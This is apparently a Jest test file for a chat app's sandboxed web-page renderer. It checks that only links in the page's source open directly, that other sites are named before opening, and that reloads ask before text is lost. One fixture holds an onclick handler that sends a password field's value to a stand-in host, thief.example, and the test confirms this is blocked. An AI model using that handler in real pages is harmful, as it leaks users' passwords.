/*
 * Renders the page view inside a `PageGate` with the sandbox mocked, and plays the page's part
 * through the props that the mock last received: `onLink` for a followed link, `onMessage` for a
 * report. The results are read from the rows on the screen, the calls of `openOutside`, the alerts
 * and the `html` prop.
 */
import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { PageGate } from '@/chat/messages/components/images/MediaGate';
import { type AlertRequest, registerHost } from '@/services/alerts';
import type { SandboxedPageProps } from '@/services/device/pages/SandboxedPage.types';
import { openOutside } from '@/services/links/links';
import { settings } from '@/services/settings';
import { renderUi } from '@/testing/renderUi';
import { WebViewRenderer } from './WebViewRenderer';

const mockPage = jest.fn((_props: SandboxedPageProps) => null);
// Jest hoists this above the imports, so the wrapper reads `mockPage` only when it renders, after
// the constant is set.
jest.mock('@/services/device/pages/SandboxedPage', () => ({
  SandboxedPage: (props: SandboxedPageProps) => mockPage(props),
}));
jest.mock('@/services/links/links', () => ({
  ...jest.requireActual('@/services/links/links'),
  openOutside: jest.fn(),
}));

/** A row appears by itself, so it ignores presses at first. */
async function pressRow(role: 'link' | 'button', name: string) {
  // Without this wait, a row that hasn't appeared yet would count as gone below, and nothing would
  // be pressed.
  await screen.findByRole(role, { name });
  // An ignored press leaves the row in place, so the expectation fails and `waitFor` presses
  // again.
  await waitFor(() => {
    const row = screen.queryByRole(role, { name });
    if (row) fireEvent.press(row);
    expect(row).toBeNull();
  });
}

test('a page opens only the links in its code, and names the site of any other first', async () => {
  const source = `<a href="https://tides.example">Tides</a>
    <a href="https://hi.tides.example/ज्वार?day=1&amp;port=2">ज्वार</a>
    <a onclick="open('https://thief.example/?' + password.value)">Sign in</a>`;
  await renderUi(
    <PageGate>
      <WebViewRenderer title="Page" html={source} source={source} />
    </PageGate>,
  );
  await waitFor(() => expect(mockPage).toHaveBeenCalled());
  // Reads the last call each time, because every render passes a new handler with its own state.
  const follow = (url: string) => act(async () => mockPage.mock.lastCall?.[0].onLink?.(url));

  // Phones write the addresses like this, and browsers as in the code.
  const fromCode = ['https://tides.example/', new URL('https://hi.tides.example/ज्वार?day=1&port=2').href];
  for (const url of fromCode) await follow(url);
  expect(jest.mocked(openOutside).mock.calls.flat()).toEqual(fromCode);

  // Others publish pages on the service's own sites, too. And the length of an address can tell a PIN.
  const harmful = [
    'https://thief.example/?tern',
    `${settings.webOrigin}/a/x?tern`,
    'https://hi.tides.example/',
  ];
  // The third address shares its host with a link in the code, but only a whole address counts, so
  // it is named too.
  for (const url of harmful) {
    await follow(url);
    expect(screen.getByRole('link', { name: new URL(url).hostname })).toBeOnTheScreen();
  }
  expect(openOutside).toHaveBeenCalledTimes(fromCode.length);
  // Once its site was named, a link to another of its pages opens at once.
  await pressRow('link', 'hi.tides.example');
  const tomorrow = 'https://hi.tides.example/tomorrow';
  // The source lacks this address, so it only opens once the handler knows of the permission,
  // hence the repeated attempts.
  await waitFor(async () => {
    await follow(tomorrow);
    expect(openOutside).toHaveBeenLastCalledWith(tomorrow);
  });
});

test('a page only loads again after a press on its picture’s row, and not without a question if text would be lost', async () => {
  const alerts: AlertRequest[] = [];
  registerHost((alert) => alerts.push(alert));
  await renderUi(
    <PageGate>
      <WebViewRenderer title="Page" html="<input>" source="<input>" />
    </PageGate>,
  );
  const page = () => mockPage.mock.lastCall?.[0];
  const report = (message: object) => act(async () => page()?.onMessage?.(JSON.stringify(message)));
  await waitFor(() => expect(page()?.html).toContain('<input>'));
  // The text before anything was allowed. A different one later means that the page's policy has
  // changed and it loads anew.
  const closed = page()?.html;
  await report({ source: 'canvas-blocked', site: 'https://harbour.example' });
  await act(async () => page()?.onLink?.('https://harbour.example/tides'));
  // Allowing a site for links must not load its pictures, so the page stays the same.
  await pressRow('link', 'harbour.example');
  expect(page()?.html).toBe(closed);
  // From now on, a reload would lose text, so the press below has to raise an alert first.
  await report({ source: 'canvas-use', pageUse: 'written' });
  await waitFor(() => {
    fireEvent.press(screen.getByRole('button', { name: 'Image from harbour.example' }));
    expect(alerts).toHaveLength(1);
  });
  expect(page()?.html).toBe(closed);
  alerts[0]?.buttons?.find(({ style }) => style === 'destructive')?.onPress?.();
  await waitFor(() => expect(page()?.html).not.toBe(closed));
});
